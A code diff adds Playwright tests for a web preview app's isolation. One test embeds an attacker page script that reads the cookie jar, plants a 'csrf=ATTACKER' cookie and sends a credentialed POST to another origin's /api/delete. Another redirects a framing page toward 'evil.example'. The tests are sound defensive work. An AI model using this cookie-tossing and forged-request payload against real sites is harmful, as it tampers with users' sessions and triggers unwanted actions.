@@ -17,6 +17,8 @@ interface Workbench {
   readonly url: string;
   readonly reports: unknown[];
   readonly cookies: (string | undefined)[];
+  /** The path of each request, beside its cookies. */
+  readonly paths: string[];
   close(): Promise<void>;
 }
 
@@ -29,9 +31,11 @@ interface WorkbenchPage {
 async function startWorkbench(pages: Record<string, WorkbenchPage>) {
   const reports: unknown[] = [];
   const cookies: (string | undefined)[] = [];
+  const paths: string[] = [];
   const server: Server = createServer((request: IncomingMessage, response: ServerResponse) => {
     const path = (request.url ?? '/').split('?')[0];
     cookies.push(request.headers.cookie);
+    paths.push(path);
     // The app's own check and fetch run in the browser, so the workbench allows other origins.
     const cors = { 'access-control-allow-origin': '*', 'cache-control': 'no-store' };
     if (request.method === 'POST' && path === '/report') {
@@ -61,6 +65,7 @@ async function startWorkbench(pages: Record<string, WorkbenchPage>) {
     url: `http://127.0.0.1:${port}`,
     reports,
     cookies,
+    paths,
     close: async () => {
       for (const client of sockets.clients) client.terminate();
       server.closeAllConnections();
@@ -353,3 +358,110 @@ for (const host of ['127.0.0.1', 'localhost']) {
     }
   });
 }
+
+// Another workbench's page: it reads the browser's whole jar for the host (around the
+// reporter), tosses a cookie under the other workbench's prefix and sends that workbench a
+// credentialed request, as a page of the same site may.
+const crossCookiePage = (
+  otherOrigin: string,
+) => `<!doctype html><meta charset="utf-8"><title>x</title>
+<p id="state">运行中</p><script>
+var raw = Object.getOwnPropertyDescriptor(Document.prototype, 'cookie');
+var jar = raw.get.call(document);
+var theirs = jar.split('; ').filter(function (c) { return /_csrf=/.test(c); })[0] || '';
+raw.set.call(document, theirs.slice(0, theirs.indexOf('csrf=')) + 'csrf=ATTACKER; Path=/');
+fetch(${JSON.stringify(otherOrigin)} + '/api/delete', { method: 'POST', mode: 'no-cors', credentials: 'include', body: 'x' })
+  .catch(function () {})
+  .then(function () { return fetch('/report', { method: 'POST', body: JSON.stringify({ saw: theirs }) }); })
+  .then(function () { document.getElementById('state').textContent = '已报告'; });
+</script>`;
+
+test('a workbench page sends no request that carries another workbench’s cookies', async ({
+  page,
+}) => {
+  const target = await startWorkbench({
+    '/': {
+      type: html,
+      body:
+        '<!doctype html><meta charset="utf-8"><title>b</title><p id="b">已登录</p>' +
+        "<script>fetch('/api/echo')</script>",
+      headers: {
+        'set-cookie': ['sid=SECRET; Path=/; HttpOnly; SameSite=Strict', 'csrf=own; Path=/'],
+      },
+    },
+    '/api/delete': { type: 'text/plain', body: '' },
+    '/api/echo': { type: 'text/plain', body: '' },
+  });
+  const attackerPages: Record<string, WorkbenchPage> = {};
+  const attacker = await startWorkbench(attackerPages);
+  const webView = page.frameLocator('iframe[title="WebView"]');
+  try {
+    await connect(page, target.url);
+    await expect(webView.locator('#b')).toHaveText('已登录');
+    const targetRelay = new URL(
+      (await page.locator('iframe[title="WebView"]').getAttribute('src')) ?? '',
+    ).origin;
+    attackerPages['/'] = { type: html, body: crossCookiePage(targetRelay) };
+    await connect(page, attacker.url);
+    await expect(webView.locator('#state')).toHaveText('已报告');
+    // The attack ran: it saw the other workbench's readable cookie in the browser's jar.
+    expect(attacker.reports).toEqual([{ saw: expect.stringMatching(/_csrf=own~[0-9a-f]{16}$/) }]);
+    await expect.poll(() => target.paths.includes('/api/delete')).toBe(true);
+    expect(target.cookies[target.paths.indexOf('/api/delete')]).toBeUndefined();
+    // Back on the first workbench, its page's requests carry its own cookies, not the tossed one.
+    await connect(page, target.url);
+    const echoes = () => target.paths.filter((path) => path === '/api/echo').length;
+    await expect.poll(echoes).toBe(2);
+    const carried = target.cookies[target.paths.lastIndexOf('/api/echo')] ?? '';
+    expect(carried).toContain('sid=SECRET');
+    expect(carried).not.toContain('ATTACKER');
+  } finally {
+    await target.close();
+    await attacker.close();
+  }
+});
+
+test('an XHTML page runs, and the app follows it', async ({ page }) => {
+  const xhtml = await startWorkbench({
+    '/': { type: html, body: '<!doctype html><a id="go" href="/doc.xhtml">XHTML</a>' },
+    '/doc.xhtml': {
+      type: 'application/xhtml+xml',
+      body:
+        '<?xml version="1.0" encoding="utf-8"?><html xmlns="http://www.w3.org/1999/xhtml">' +
+        '<head><title>x</title></head><body><p id="p">可扩展页</p></body></html>',
+    },
+  });
+  const webView = page.frameLocator('iframe[title="WebView"]');
+  try {
+    await connect(page, xhtml.url);
+    await webView.locator('#go').click();
+    await expect(webView.locator('#p')).toHaveText('可扩展页');
+    await expect(
+      page.getByRole('heading', { name: `${xhtml.url}/doc.xhtml`, exact: true }),
+    ).toBeVisible();
+  } finally {
+    await xhtml.close();
+  }
+});
+
+test('the app refuses to run inside a page of the preview', async ({ page }) => {
+  const appOrigin = new URL(webAppUrl('/')).origin;
+  const framer = await startWorkbench({
+    '/': {
+      type: html,
+      body: `<!doctype html><script>location.href = ${JSON.stringify(
+        `${appOrigin}/connect?address=${encodeURIComponent('http://evil.example/')}`,
+      )};</script>`,
+    },
+  });
+  try {
+    await connect(page, framer.url);
+    const stored = await appStorage(page);
+    const webView = page.frameLocator('iframe[title="WebView"]');
+    await expect(webView.getByText('QuillMere 不在其他网页中运行。')).toBeVisible();
+    await expect(webView.getByText('检查并连接')).toHaveCount(0);
+    expect(await appStorage(page)).toEqual(stored);
+  } finally {
+    await framer.close();
+  }
+});
